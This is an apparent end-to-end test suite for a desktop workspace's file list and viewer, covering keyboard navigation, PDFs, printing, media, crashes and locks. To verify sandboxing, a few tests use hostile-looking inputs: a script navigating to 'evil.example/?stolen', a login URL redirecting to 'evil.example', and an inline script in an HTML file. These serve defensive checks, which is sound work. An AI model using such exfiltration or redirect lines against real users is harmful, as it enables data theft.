/*
 * Drives the workspace's page with real keys and clicks, and checks the outcome by evaluating
 * expressions in it or in the separate page that shows a file, by watching points of the screen,
 * and by reading printed PDFs as text. One workspace serves all tests, and they depend on their
 * order: the focused row, deleted files, open windows and the window's size carry over from one to
 * the next. Most tests therefore end with Escape and wait until the keyboard is back on a row.
 * Whatever takes time is polled, and keys that may come too early are pressed again with each
 * poll.
 */
import { execFileSync, spawn } from 'node:child_process';
import { readFileSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { PDFDocument, rgb } from 'pdf-lib';
import { expect, onTestFinished, test } from 'vitest';
import { DESK_FILE } from '../../programs/shared/desk.ts';
import { FILE_PAGE_PARTITION, LOCAL_ORIGIN } from '../../src/shared/contracts/local-constants.ts';
import { temporaryFolder } from '../support/temporary-folder.ts';
import { linkedPdf, placeOfLink } from './linked-pdf.ts';
import { FORGET, keyboardIn, outcomeOf } from './page-acts.ts';
import { watchPoint } from './watched-point.ts';
import { workspacePage } from './workspace-page.ts';

const { workspace, desktop, main, press, windowSizes, xdotool } = await workspacePage(0, []);
const run = (script: string) => main().page.run(script);
const read = (expression: string) => main().page.value(expression);
/** Returns the newest page that shows a file, because the previous one may not be closed yet. */
const filePage = () =>
  desktop.pages.all().findLast(({ session }) => session.partition === FILE_PAGE_PARTITION);
/**
 * Gives null while no page shows a file, so that a poll simply tries again instead of failing.
 */
const readFile = async (expression: string) => (await filePage()?.value(expression)) ?? null;
const MANY = 10_000;
// The names count from 0, so the last of these is File 9999.txt, and page.html at place 10000
// comes after it as the last row.
for (let place = 0; place < MANY; place += 1) workspace.keep(place, `File ${place}.txt`, 'words');
// These two take the places of File 5000.txt and File 5001.txt, so lease.docx follows File
// 4999.txt, which a later test relies on when it pages on from there.
workspace.keep(5000, 'lease.docx', 'PK\0');
workspace.keep(5001, 'film.mkv', 'words');
workspace.keep(MANY, 'page.html', '<h1>Hello</h1><script>document.title = "ran"</script>');

async function openFound(words: string) {
  xdotool('key', 'ctrl+f');
  // Typing has to wait for the search field, or the first letters would go to whatever had the
  // keyboard before.
  await expect.poll(() => read('document.activeElement.type')).toBe('search');
  xdotool('type', words);
  xdotool('key', 'Return');
}

/**
 * The name in the row that has the keyboard, or nothing if the focus is elsewhere, for example in
 * a file's own page.
 */
const reached = () => read('document.activeElement?.querySelector("bdi")?.textContent');

test('of ten thousand files those in sight are drawn, and the keyboard comes to all', async () => {
  await press('nav [title=Files]');
  await expect
    .poll(() => read('document.querySelectorAll(".kept-files li").length > 10'))
    .toBe(true);
  await keyboardIn(main());
  await run('document.querySelector(".kept-files li").focus()');
  expect(await reached()).toBe('File 0.txt');
  xdotool('key', 'Down');
  await expect.poll(reached).toBe('File 1.txt');
  // By as many as are seen, also from the top.
  xdotool('key', 'Next');
  // The keyboard was on row 1, so a position above 5 shows that the key moved by a screenful and
  // not by one row.
  await expect.poll(() => read('Number(document.activeElement.dataset.at)')).toBeGreaterThan(5);
  xdotool('key', 'End');
  await expect.poll(reached).toBe('page.html');
  // The list holds 10,001 files, yet fewer than 100 rows may exist in the document, even after the
  // jump to its end.
  expect(await read('document.querySelectorAll(".kept-files li").length')).toBeLessThan(100);
  xdotool('key', 'Up');
  await expect.poll(reached).toBe(`File ${MANY - 1}.txt`);
});

test('the menu of the room lies above what stays in sight of its list', async () => {
  // Nothing sets this size back, so the later tests run in it too and ask for the bounds anew when
  // they need them.
  main().setBounds({ ...main().bounds(), width: 900, height: 600 });
  await press('.files .elsewhere button');
  const row = '[...document.querySelectorAll(".files .elsewhere [role=menuitem]")].at(-1)';
  // Asks which element lies topmost at the middle of the last menu item. If a part of the list
  // covered it, that element would not be inside the item.
  const seen = `(row => {
    const { left, top, width, height } = row.getBoundingClientRect();
    return row.contains(document.elementFromPoint(left + width / 2, top + height / 2));
  })(${row})`;
  await expect.poll(() => read(`${row} !== undefined`)).toBe(true);
  expect(await read(seen)).toBe(true);
  xdotool('key', 'Escape');
});

test('where a file was deleted the keyboard goes on with the next one', async () => {
  // Only rows that are drawn can be found this way. This one is, because the list still stands
  // near its end since the first test.
  await run('document.querySelector(`[data-at="9994"]`).focus()');
  xdotool('key', 'Delete');
  await expect.poll(() => read('document.querySelector("dialog") !== null')).toBe(true);
  xdotool('key', 'Right', 'Return');
  await expect.poll(reached).toBe('File 9995.txt');
  // End leads to page.html and Up to the row before it, where the next tests expect the keyboard.
  xdotool('key', 'End', 'Up');
  await expect.poll(reached).toBe('File 9999.txt');
});

test('a box is ticked also where screen readers are told of it while its key is held', async () => {
  await run('document.activeElement.querySelector("input").focus()');
  // Asks the focused box itself, so it also gives false if the focus has left the box.
  const box = (state: string) => read(`document.activeElement.matches('input${state}')`);
  // The key goes down and up in separate steps, so that the focus event below falls in between,
  // while the box is pressed but not yet ticked.
  xdotool('keydown', 'space');
  await expect.poll(() => box(':active')).toBe(true);
  // As when the window gets the keyboard back: they are told a moment later.
  const told = 'new Promise(pass => setTimeout(pass, 300))';
  // The comma expression yields the promise, which settles 300 ms after the event, so the key is
  // released only when the delayed telling is over.
  await outcomeOf(main().page, `(dispatchEvent(new Event('focus')), ${told})`);
  xdotool('keyup', 'space');
  await expect.poll(() => box(':checked')).toBe(true);
  // Leaves the box unticked, because the next test counts on starting with nothing ticked.
  xdotool('key', 'space');
  await expect.poll(() => box(':checked')).toBe(false);
});

test('those that are ticked go together, and their buttons stay in sight', async () => {
  // Where a click on it leaves the keyboard.
  await run('document.activeElement.querySelector("input").focus()');
  // Ticks File 9999, goes up to File 9998, ticks that too and asks to delete both. The dialog
  // names them in the order of the list, not in that of the ticking.
  xdotool('key', 'space', 'Up', 'space', 'Delete');
  const asked = () => read('document.querySelector("dialog h2")?.textContent');
  await expect.poll(asked).toMatch(/File 9998.*File 9999/);
  // Measured from the top edge of the page's view, so a value above 0 means that the buttons
  // haven't been scrolled away, though the list is at its end.
  const top = 'document.querySelector(".list-room > .buttons").getBoundingClientRect().top';
  expect(await read(top)).toBeGreaterThan(0);
  await press('dialog .plain');
  // With File 9998 and File 9999 gone, the next row that is left is page.html.
  await expect.poll(reached).toBe('page.html');
  xdotool('key', 'ctrl+a');
  const ticked = () => read('document.querySelectorAll(":checked").length');
  // Only boxes of drawn rows can be counted, so this can't be compared with the number of all
  // files.
  await expect.poll(ticked).toBeGreaterThan(5);
  // The second ctrl+a unticks everything. Space then ticks page.html, two steps up lead past File
  // 9997 to File 9996, and shift+space ticks the range between, which makes three.
  xdotool('key', 'ctrl+a', 'space', 'Up', 'Up', 'shift+space');
  await expect.poll(ticked).toBe(3);
  xdotool('key', 'Down');
  await expect.poll(reached).toBe('File 9997.txt');
});

test('a right click on a row and its key open the menu of the row', async () => {
  // The text of the menu that holds the keyboard, or an empty string if none does, so it tells
  // both that a menu opened and that it closed.
  const menu = () => read('document.activeElement?.closest("[role=menu]")?.textContent ?? ""');
  xdotool('key', 'Menu');
  await expect.poll(menu).toMatch(/Delete/);
  xdotool('key', 'Escape');
  await expect.poll(menu).toBe('');
  const { x, y } = main().bounds();
  const [left, top] = String(
    await read(`(({ left, top }) => [left + 60, top + 10].join())(
      document.querySelector('.kept-files li[tabindex="0"]').getBoundingClientRect())`),
  ).split(',');
  // The row's corner is measured within the page, so the window's position is added to get a point
  // on the screen.
  xdotool('mousemove', x + Number(left), y + Number(top), 'click', 3);
  await expect.poll(menu).toMatch(/Delete/);
  xdotool('key', 'Escape');
  // The row with tabindex 0 is the one the keyboard was on last, File 9997. The next test opens it
  // with Return and expects page.html after it.
  await run('document.querySelector(\'.kept-files li[tabindex="0"]\').focus()');
});

test('Enter shows a file, which runs nothing, and Escape leads back to its row', async () => {
  xdotool('key', 'Return');
  const text = () => readFile('document.querySelector("pre")?.textContent');
  await expect.poll(text).toBe('words');
  xdotool('key', 'Next');
  await expect.poll(text).toMatch(/^<h1>Hello/);
  // The file's script would have set the title to "ran", so the file's name here shows that it
  // didn't run.
  expect(await readFile('document.title')).toBe('page.html');
  xdotool('key', 'Escape');
  await expect.poll(reached).toBe('page.html');
});

/** In the list of a new page. */
async function reachLast(name: string) {
  // The new load makes the page list the files again, including the one just kept. The name given
  // must belong to the last row, as End is the only way taken to it.
  await main().page.load(`${LOCAL_ORIGIN}/desktop`);
  await press('nav [title=Files]');
  await expect.poll(() => read('document.querySelector(".kept-files li") !== null')).toBe(true);
  await keyboardIn(main());
  await run('document.querySelector(".kept-files li").focus()');
  // The page may still hear of the last ones.
  const reachEnd = () => {
    // Pressed again with each poll, because a file that is listed late moves the end of the list
    // further down.
    xdotool('key', 'End');
    return reached();
  };
  await expect.poll(reachEnd, { interval: 500 }).toBe(name);
}

test('a PDF is read by the keyboard from its first page on, and left by Escape', async () => {
  // One red and one blue page, each much taller than wide, so that the middle of the window shows
  // a single colour and tells which page is in view.
  const pdf = await PDFDocument.create();
  for (const colour of [rgb(1, 0, 0), rgb(0, 0, 1)])
    pdf.addPage([300, 2000]).drawRectangle({ width: 300, height: 2000, color: colour });
  workspace.keep(MANY + 1, 'colours.pdf', await pdf.save());
  await reachLast('colours.pdf');

  const { x, y, width, height } = main().bounds();
  // The list of colours grows while the point is watched, so its last entry is what the screen
  // shows now.
  const seen = watchPoint(x + Math.round(width / 2), y + Math.round(height / 2));
  xdotool('key', 'Return');
  await expect.poll(() => seen.at(-1)).toBe('#ff0000');
  // A page is drawn before its viewer hears the keyboard, on a busy computer long before.
  const atEnd = () => {
    xdotool('key', 'End');
    return seen.at(-1);
  };
  await expect.poll(atEnd, { interval: 500 }).toBe('#0000ff');
  xdotool('key', 'Escape');
  await expect.poll(reached).toBe('colours.pdf');
});

test('a link in a PDF opens a tab or the mail program, and never leads the workspace away', async () => {
  const paths = ['/panel/notes', '/desktop', '/sign-in', '/api/auth/login'];
  const own = paths.map(path => LOCAL_ORIGIN + path);
  // A relative address and four of the workspace's own. None of these five may open a tab, as the
  // list of tabs further down shows.
  const links = ['chapter2.pdf', ...own];
  // Microsoft's page would send the person on to any site.
  const signIn = 'https://login.microsoftonline.com/authorize?redirect_uri=https://evil.example/';
  // The order gives each link its number: 0 to 4 for the first five, 5 for the mail address and 6
  // for the sign-in page.
  const wanted = [...links, 'mailto:dana@example.com', signIn];
  workspace.keep(MANY + 1, 'manual.pdf', await linkedPdf(...wanted));
  await reachLast('manual.pdf');
  xdotool('key', 'Return');
  // This mark would be lost if the workspace's page were loaded anew or led elsewhere, so finding
  // it at the end proves that the page stayed.
  await run('window.stays = true');
  const follow = async (at: number) =>
    xdotool('mousemove', ...(await placeOfLink(main(), at)), 'click', 1);
  for (const at of links.keys()) await follow(at);

  const windows = () => windowSizes().length;
  await follow(links.length);
  // The mail link opens a second window, and Escape closes it again. Otherwise the count of one at
  // the end would be wrong.
  await expect.poll(windows).toBe(2);
  xdotool('key', 'Escape');
  await expect.poll(windows).toBe(1);

  // Who wants a window of its own for it has a tab too.
  xdotool('keydown', 'shift');
  await follow(links.length + 1);
  xdotool('keyup', 'shift');
  // Leaves out the workspace's own page and the one that shows the file, so what remains are the
  // tabs that links have opened.
  const tabs = () =>
    desktop.pages.all().filter(page => page !== main().page && page !== filePage());
  await expect.poll(() => tabs().map(page => page.title())).toEqual(['/authorize']);
  expect([windows(), await read('window.stays')]).toEqual([1, true]);
  // Checks that a click into the file doesn't bring the Browser to the front again.
  await press('nav [title=Files]');
  // Goes 30 pixels up from the first link, to click into the file without following anything.
  xdotool('mousemove', ...(await placeOfLink(main(), 0)), 'mousemove_relative', 0, -30, 'click', 1);
  const leave = () => {
    xdotool('key', 'Escape');
    return reached();
  };
  await expect.poll(leave, { interval: 500 }).toBe('manual.pdf');
});

test("the save button of the PDF viewer makes the workspace's page save a copy", async () => {
  workspace.keep(MANY + 1, 'saved.pdf', await linkedPdf('https://example.org/'));
  await reachLast('saved.pdf');
  // Collects in the workspace's page the names of the shortcuts it is sent. It must listen before
  // the download starts, or the name would be missed.
  await run('wanted = []; kelvora.onShortcut(name => wanted.push(name))');
  xdotool('key', 'Return');
  const address = () => readFile('document.querySelector("iframe")?.src');
  await expect.poll(address).toContain('saved.pdf');
  // Starts the download of the PDF's address from the file's page directly, without a click on the
  // viewer's button.
  filePage()?.download(String(await address()));
  await expect.poll(() => read('wanted')).toEqual(['save']);
  xdotool('key', 'Escape');
  await expect.poll(reached).toBe('saved.pdf');
});

test('a PDF has the whole room, and fits it anew in a narrower window', async () => {
  const pdf = await PDFDocument.create();
  const sheet = pdf.addPage([600, 2000]);
  // Only the right third is blue, from 400 to 600. If the sheet fills the room, a point at 0.8 of
  // the width lies at 480 on the sheet, thus in the blue.
  sheet.drawRectangle({ x: 400, width: 200, height: 2000, color: rgb(0, 0, 1) });
  workspace.keep(MANY + 1, 'wide.pdf', await pdf.save());
  await reachLast('wide.pdf');
  const bounds = main().bounds();
  const seenAt = (part: number, width: number) =>
    watchPoint(bounds.x + Math.round(part * width), bounds.y + Math.round(0.7 * bounds.height));
  const seen = seenAt(0.8, bounds.width);
  const narrow = { ...bounds, width: Math.round(0.6 * bounds.width) };
  // Chosen for the narrower window but watched from the start. In the full width it lies at 0.9 ×
  // 0.6 = 0.54, which is 324 on the sheet and white. Once the sheet fits the narrow window, the
  // same point is at 540 and blue.
  const beside = seenAt(0.9, narrow.width);
  xdotool('key', 'Return');
  await expect.poll(() => seen.at(-1)).toBe('#0000ff');
  await expect.poll(() => beside.at(-1)).toBe('#ffffff');
  main().setBounds(narrow);
  await expect.poll(() => beside.at(-1)).toBe('#0000ff');
  // The window is shared, so it gets its width back for the tests that follow.
  main().setBounds(bounds);
  xdotool('key', 'Escape');
  await expect.poll(reached).toBe('wide.pdf');
});

test('a film that cannot be shown is left by Escape too', async () => {
  await openFound('film');
  // The message is looked for in the workspace's own page, where it has the keyboard. The film
  // with sound in the next test has its message in the file's page.
  await expect.poll(() => read('document.activeElement.innerText')).toMatch('cannot be shown');
  xdotool('key', 'Escape');
  await expect.poll(reached).toBe('film.mkv');
});

test('a film of which only the sound can be played says so', async () => {
  const film = readFileSync(join(import.meta.dirname, 'unseen-film.mov'));
  workspace.keep(MANY + 4, 'holiday.mov', film);
  await openFound('holiday');
  await expect.poll(() => readFile('document.body.innerText')).toMatch('cannot be shown');
  // The duration is not a number until the sound's header has been read, and the comparison is
  // false until then, so the poll waits for a sound that can be played.
  await expect.poll(() => readFile('document.querySelector("p audio")?.duration > 0')).toBe(true);
  xdotool('key', 'Escape');
  await expect.poll(reached).toBe('holiday.mov');
});

test('an old Hebrew text is read, though the newest engine ends a page that asks it for such letters', async () => {
  // One byte for each letter, and not valid UTF-8, so the text comes out right only if the older
  // encoding is recognized.
  workspace.keep(MANY + 1, 'old.txt', Uint8Array.of(0xf9, 0xec, 0xe5, 0xed));
  await openFound('old');
  await expect.poll(() => readFile('document.activeElement?.innerText')).toMatch('שלום');
  xdotool('key', 'Escape');
  await expect.poll(reached).toBe('old.txt');
});

test('a wide table begins with its first column, is printed whole, and parts no telephone number', async () => {
  // Two columns and 40 more make it far wider than the window, and the hyphen in the telephone
  // number is where a line could break.
  const table = `שם,טלפון${',סכום'.repeat(40)}\nדנה,03-6123456${',5400'.repeat(40)}`;
  workspace.keep(MANY + 2, 'table.csv', table);
  await openFound('table');
  // Counts the different heights of cells. A number broken over two lines would make its row
  // taller and give 2, while a table that isn't there yet gives 0.
  const heights = 'new Set([...document.querySelectorAll("td")].map(td => td.clientHeight)).size';
  await expect.poll(() => readFile(heights)).toBe(1);
  // The right edge of the first cell has to lie within the window, which fails if the table starts
  // out scrolled to its other end.
  const first = 'document.querySelector("td").getBoundingClientRect().right';
  expect(await readFile(`${first} > 0 && ${first} <= innerWidth`)).toBe(true);
  const paper = await filePage()?.printToPdf();
  const words = execFileSync('pdftotext', ['-layout', '-', '-'], {
    input: paper,
    encoding: 'utf8',
  });
  // All 40 sums must be on paper, none cut off at the margin. The text is compared along with the
  // count so that a failure shows what was printed.
  expect([words.match(/5400/g)?.length, words]).toEqual([
    40,
    expect.stringContaining('03-6123456'),
  ]);
  xdotool('key', 'Escape');
  await expect.poll(reached).toBe('table.csv');
});

test('a letter that cannot be shown cannot be printed either', async () => {
  const tools = () => read('document.querySelector(".file-viewer .tools").innerText');
  await openFound('File 4999');
  await expect.poll(() => readFile('document.querySelector("pre") !== null')).toBe(true);
  await expect.poll(tools).toMatch(/4999.txt\s+Print/);
  xdotool('key', 'Next');
  // Save has to follow the name directly, where the text file before it had Print, so a Print
  // button ahead of it would fail here.
  await expect.poll(tools).toMatch(/^lease.docx\s+Save/);
  xdotool('key', 'Escape');
  await expect.poll(reached).toBe('lease.docx');
});

test('a click into a file brings no other app to the front', async () => {
  // The Browser is open too, because an earlier test has clicked on a link.
  for (const app of ['Notes', 'Files']) await press(`nav [title=${app}]`);
  await openFound('File 4996');
  await expect.poll(() => readFile('document.title')).toBe('File 4996.txt');
  // Sets a mark in the file's own page, which proves that the click arrived there and not in the
  // workspace around it.
  await filePage()?.run('onclick = () => { isClicked = true }');
  const { x, y, width, height } = main().bounds();
  const click = () => {
    // Tried again, because the view may not be visible yet.
    xdotool('mousemove', x + width / 2, y + height / 2, 'click', 1);
    return readFile('globalThis.isClicked');
  };
  await expect.poll(click, { interval: 500 }).toBe(true);
  xdotool('key', 'Escape');
  await expect.poll(reached).toBe('File 4996.txt');
  // Lists the windows from front to back by their z-index. The second class of each names its app.
  const fromTop = `[...document.querySelectorAll('.desk-window')]
    .sort((one, other) => other.style.zIndex - one.style.zIndex)
    .map(({ classList }) => classList[1]).join()`;
  expect(await read(fromTop)).toBe('files,notes,browser');
});

test('an upright picture is printed once, on one sheet', async () => {
  const poster = `<svg xmlns="http://www.w3.org/2000/svg" width="600" height="1100">
    <text x="50" y="100" font-size="40">Poster</text><text x="50" y="1050">Printer</text></svg>`;
  workspace.keep(MANY + 1, 'poster.svg', poster);
  await openFound('poster');
  // The width is 600 only once the picture has loaded. Printing earlier could give an empty sheet.
  const width = 'document.querySelector(".shown-picture img")?.naturalWidth';
  await expect.poll(() => readFile(width)).toBe(600);
  // Backgrounds are printed too, so that a dark surround of the picture would show in the check of
  // the point beside it.
  const input = await filePage()?.printToPdf({ backgrounds: true });
  const words = execFileSync('pdftotext', ['-', '-'], { input, encoding: 'utf8' });
  // Each sheet ends with a form feed.
  expect(words.match(/\w+|\f/g)).toEqual(['Poster', 'Printer', '\f']);
  // Draws a single point at 20 dots per inch, so 150 and 120 lie 7.5 inches from the left and 6
  // inches from the top, to the right of the picture.
  const besidePicture = ['-r', '20', '-x', '150', '-y', '120', '-W', '1', '-H', '1'];
  const point = execFileSync('pdftoppm', [...besidePicture, '-singlefile', '-'], { input });
  // The image data ends with the red, green and blue of its only point, and all three at 255 mean
  // white paper.
  expect([...point.subarray(-3)]).toEqual([255, 255, 255]);
  xdotool('key', 'Escape');
  await expect.poll(reached).toBe('poster.svg');
});

test('a picture is enlarged, moved about by the hand, and fits again', async () => {
  const sheet = '<svg xmlns="http://www.w3.org/2000/svg" width="2480" height="3508"/>';
  workspace.keep(MANY + 1, 'sheet.svg', sheet);
  await openFound('sheet');
  const room = 'document.querySelector(".shown-picture")';
  // How much of the picture's height lies outside the room: 0 when it fits, more when it is
  // enlarged.
  const overhang = () => readFile(`${room}?.scrollHeight - ${room}?.clientHeight`);
  await expect.poll(() => readFile(`${room}?.querySelector('img').naturalWidth`)).toBe(2480);
  const fitting = Number(await readFile(`${room}.clientHeight`));
  expect(await overhang()).toBe(0);
  const { x, y, width, height } = main().bounds();
  const [left, top] = [x + width / 2, y + height / 2];
  xdotool('mousemove', left, top, 'click', 1);
  // An overhang greater than the room's own height means that the picture is now more than twice
  // as high as the room.
  await expect.poll(overhang).toBeGreaterThan(fitting);
  const turned = async () => Number(await readFile(`${room}.scrollTop`));
  const before = await turned();
  // Pulling the picture up by 50 pixels scrolls the room down by 50.
  xdotool('mousedown', 1, 'mousemove', left, top - 50, 'mouseup', 1);
  await expect.poll(turned).toBe(before + 50);
  // This click makes the picture fit again, which also shows that letting go after the pull did
  // not count as a click.
  xdotool('click', 1);
  await expect.poll(overhang).toBe(0);
  // To the one before it.
  xdotool('key', 'Left', 'Escape');
  await expect.poll(reached).toBe('page.html');
});

test('if the page of a file crashes, the user is told so and the workspace keeps running', async () => {
  await openFound('File 4997');
  await expect.poll(() => readFile('document.title')).toBe('File 4997.txt');
  await run('window.stays = true');
  // Ends only the process of the file's page. The message then has to come from the workspace's
  // page, which has its own.
  filePage()?.endProcess();
  await expect.poll(() => read('document.activeElement.innerText')).toMatch('cannot be shown');
  expect(await read('window.stays')).toBe(true);
  xdotool('key', 'Escape');
  await expect.poll(reached).toBe('File 4997.txt');
});

test('a file that runs code in its page opens no other page without the user', async () => {
  await openFound('File 4996');
  await expect.poll(() => readFile('document.title')).toBe('File 4996.txt');
  const failed: string[] = [];
  filePage()?.on('did-fail-load', ({ url }) => failed.push(url));
  // Counts of windows and pages before the attempts, since a mail window or a tab would raise one
  // of them.
  const before = [windowSizes().length, desktop.pages.all().length];
  for (const address of ['https://evil.example/?stolen', 'mailto:dana@example.com']) {
    await filePage()?.run(`location = '${address}'`);
    // Waiting for each address to fail makes sure that the attempt has really been made before the
    // counts are compared.
    await expect.poll(() => failed.at(-1)).toBe(address);
  }
  expect([windowSizes().length, desktop.pages.all().length]).toEqual(before);
  xdotool('key', 'Escape');
  await expect.poll(reached).toBe('File 4996.txt');
});

/** Of one tone, as long as a song. */
function song(seconds: number): Buffer {
  // One byte for each sample at 8000 a second, so the size follows from the length: song(3) has 44
  // bytes of head and 24,000 of sound.
  const rate = 8000;
  const head = Buffer.alloc(44);
  head.write('RIFF');
  // This size counts everything after the first eight bytes, so the head adds 44 − 8 = 36 to the
  // sound.
  head.writeUInt32LE(36 + seconds * rate, 4);
  head.write('WAVEfmt ', 8);
  for (const [at, value] of [
    [16, 16],
    [24, rate],
    [28, rate],
    [40, seconds * rate],
  ] as const)
    head.writeUInt32LE(value, at);
  // These fields are two bytes wide: plain samples, one channel, one byte for each step and eight
  // bits for each sample. They must agree with the bytes per second above, which therefore equal
  // the rate.
  for (const [at, value] of [
    [20, 1],
    [22, 1],
    [32, 1],
    [34, 8],
  ] as const)
    head.writeUInt16LE(value, at);
  head.write('data', 36);
  // Samples of eight bits are unsigned, so 128 is their middle.
  return Buffer.concat([head, Buffer.alloc(seconds * rate, 128)]);
}

test('only the visible part of a long text is laid out, but the whole text is copied and printed', async () => {
  const lines = Array.from({ length: 5_000 }, (_, at) => `Line ${at} of a long text\n`).join('');
  workspace.keep(MANY + 5, 'long.txt', lines);
  await openFound('long');
  // Waits until the file has the keyboard focus. Before that, the search field gets the keys.
  await expect.poll(() => readFile('document.hasFocus() && document.title')).toBe('long.txt');
  const laidOut = () => readFile('document.querySelectorAll(".long-text .laid-out").length');
  await expect.poll(laidOut).toBeGreaterThan(0);
  const last = 'document.querySelector(".long-text").lastElementChild';
  xdotool('key', 'End');
  await expect.poll(() => readFile(`${last}.matches(".laid-out")`)).toBe(true);
  const bottom = (element: string) => `${element}.getBoundingClientRect().bottom`;
  // The distance from the lower edge of the text's box to the end of its last part. At 0 or less,
  // the view has truly come to the end, even if parts changed their height on the way.
  const below = `${bottom(last)} - ${bottom('document.querySelector("pre")')}`;
  await expect.poll(() => readFile(below)).toBeLessThanOrEqual(0);
  // Checked only after the jump, because parts passed on the way to the end must not stay laid out
  // either.
  expect(await laidOut()).toBeLessThan(10);

  xdotool('key', 'ctrl+a');
  const copied = async () => {
    // Tried again, because a busy computer may select the text only after this key was pressed.
    xdotool('key', 'ctrl+c');
    return (await desktop.clipboard.read()).map(item => 'text' in item && item.text);
  };
  await expect.poll(copied, { interval: 500 }).toEqual([lines]);
  const paper = (await filePage()?.printToPdf()) ?? '';
  const words = execFileSync('pdftotext', ['-', '-'], {
    input: paper,
    encoding: 'utf8',
  });
  // Counts the lines in the print, where parts that were never laid out on the screen would be
  // missing.
  expect(words.match(/Line \d+ of a long text/g)).toHaveLength(5_000);
  xdotool('key', 'Escape');
  await expect.poll(reached).toBe('long.txt');
});

/**
 * Does what a lock does: asks the page to save its work, and loads it again without its own
 * storage.
 */
async function lock() {
  const answers: unknown[] = [];
  // The listener has to be in place before the first question, or a quick answer would be lost.
  const stop = desktop.channels.on('work-guard:result', (_, id) => answers.push(id));
  // Asks again, because a page that has just loaded may miss the first question.
  const ask = () => {
    main().page.send('work-guard:check', 'lock', 'unattended');
    return answers;
  };
  await expect.poll(ask, { interval: 500 }).toContain('lock');
  stop();
  // The order matters: the page has answered first, then loses its storage, and only then loads.
  // What it opens afterwards can't come from that storage.
  await run(FORGET);
  await reload();
}

async function reload() {
  await main().page.load(`${LOCAL_ORIGIN}/desktop`);
  await expect.poll(() => read('document.querySelector(".files-room") !== null')).toBe(true);
}

const openName = () => read('document.querySelector(".file-viewer h2")?.textContent ?? "none"');

test('a file that was open at a lock is opened again, also if the page reloads afterwards', async () => {
  await reload();
  await keyboardIn(main());
  await openFound('File 4998');
  await expect.poll(openName).toBe('File 4998.txt');
  // Reloads are mixed in between two locks, because the file must be remembered beyond the first
  // load after a lock, and still be known when the next lock comes.
  for (const again of [lock, reload, reload, lock]) {
    await again();
    await expect.poll(openName).toBe('File 4998.txt');
  }
});

test('a file that was open when the page crashed is not opened again, not even after a lock', async () => {
  // The first time, the page has opened the file again after a lock. The second time, the user
  // opens it.
  for (const isOpen of [true, false]) {
    // The first round relies on the file that the previous test left open. In the second nothing
    // is open after the crash, so it is looked for again.
    if (!isOpen) await openFound('File 4998');
    await expect.poll(openName).toBe('File 4998.txt');
    // Listens before the process is ended, so that the event can't slip by unheard.
    const gone = new Promise(pass => main().page.on('process-gone', pass));
    main().page.endProcess();
    await gone;
    for (const again of [reload, lock]) {
      await again();
      // The name is also "none" while the page is still loading, so the check below means
      // something only once the list is drawn.
      await expect.poll(() => read('document.querySelector(".kept-files li") !== null')).toBe(true);
      expect(await openName()).toBe('none');
    }
    // The new page needs the keyboard before the next round, or the next test, can type into its
    // search field.
    await keyboardIn(main());
  }
});

test('after a lock the open song waits where it was, and one that was closed stays closed', async () => {
  workspace.keep(MANY + 2, 'song.wav', song(200));
  const desk = () => String(workspace.files.get(DESK_FILE));
  // Who looks for it at once has it opened as soon as the files are known.
  workspace.state.listsAfterMs = 1500;
  await lock();
  workspace.state.listsAfterMs = 0;
  await keyboardIn(main());
  await openFound('song');
  // False both when the song is paused and when there is no player yet.
  const playing = () => readFile('document.querySelector("audio")?.paused === false');
  await expect.poll(playing).toBe(true);
  await filePage()?.run('document.querySelector("audio").currentTime = 100');
  // The place in the song must have been saved before the lock, or the song could come back at an
  // earlier one.
  await expect.poll(desk).toContain('"at":100');

  await lock();
  // It played on until the lock came.
  const waitsAt = () => readFile('Math.max(0, document.querySelector("audio")?.currentTime)');
  await expect.poll(waitsAt).toBeGreaterThanOrEqual(100);
  expect(await playing()).toBe(false);
  // The keyboard is there too.
  await keyboardIn({ page: filePage() ?? main().page, focus: main().focus });
  xdotool('key', 'Escape');
  await expect.poll(reached).toBe('song.wav');
  // Waits until the closing has been saved too, since the lock that follows would otherwise find
  // the song still noted as open.
  await expect.poll(desk).toContain('isClosed');
  await lock();
  await expect.poll(() => read('document.querySelector(".kept-files") !== null')).toBe(true);
});

test('a recording that was opened while it still grew is played to its end', async () => {
  const length = () => readFile('document.querySelector("audio")?.duration');
  // The same number and name are kept twice, first with 3 seconds and then with 9. Showing a
  // remembered copy of the first would give the length 3 again.
  for (const seconds of [3, 9]) {
    workspace.keep(MANY + 3, 'growing.wav', song(seconds));
    await openFound('growing');
    await expect.poll(length).toBe(seconds);
    xdotool('key', 'Escape');
    await expect.poll(reached).toBe('growing.wav');
  }
});

test('who looks for a document that another program opens finds its row, which says how that goes', async () => {
  await press('nav [title=Files]');
  await openFound('lease');
  await expect.poll(reached).toBe('lease.docx');
  // Moves the keyboard away first, so that the second search can't pass just because the row was
  // still focused.
  xdotool('key', 'End');
  await expect.poll(reached).not.toBe('lease.docx');
  await openFound('lease');
  await expect.poll(reached).toBe('lease.docx');
});

test('a dialog that a double click opens has the keyboard', async () => {
  const { x, y } = main().bounds();
  const [left, top] = String(
    await read(`(({ left, top }) => [left + 10, top + 10].join())(
      document.querySelector('.list-room > .buttons button').getBoundingClientRect())`),
  ).split(',');
  // The title of the window that has the keyboard, which tells the dialog from the workspace's
  // window.
  const inHand = () => xdotool('getwindowfocus', 'getwindowname').trim();
  const before = inHand();
  // The second click comes 180 ms after the first, so the dialog must get the keyboard and keep it
  // though the hand is still clicking on the window behind.
  xdotool(
    'mousemove',
    x + Number(left),
    y + Number(top),
    'click',
    '--repeat',
    2,
    '--delay',
    180,
    1,
  );
  await expect.poll(inHand).not.toBe(before);
  xdotool('key', 'Escape');
  await expect.poll(inHand).toBe(before);
});

test('files are taken where the hand let them go as it came to another row', async () => {
  const file = join(await temporaryFolder(), 'dropped.txt');
  writeFileSync(file, 'dropped');
  const script = join(import.meta.dirname, 'drag-source.py');
  const other = spawn('/usr/bin/python3', [script, file], { stdio: 'ignore' });
  onTestFinished(() => void other.kill());
  const { x, y, width, height } = main().bounds();
  const middle = [x + Math.round(width / 2), y + Math.round(height / 2)] as const;
  // Each try is a whole drag from the other program's corner of the screen, with a rest at every
  // stop. It ends 100 pixels below the middle, so the hand has just come to another row when it
  // lets go.
  const drop = () => {
    const way = [[20, 20], middle, [middle[0], middle[1] + 100]].flatMap(to => [
      ...['mousemove', ...to],
      ...['sleep', 0.3],
    ]);
    xdotool('mousemove', 10, 10, 'mousedown', 1, ...way, 'mouseup', 1);
    return [...workspace.files.values()].some(kept => String(Buffer.from(kept)) === 'dropped');
  };
  await expect.poll(drop, { interval: 500 }).toBe(true);

  // Files can also be dropped on an open file, although its own page couldn't save them.
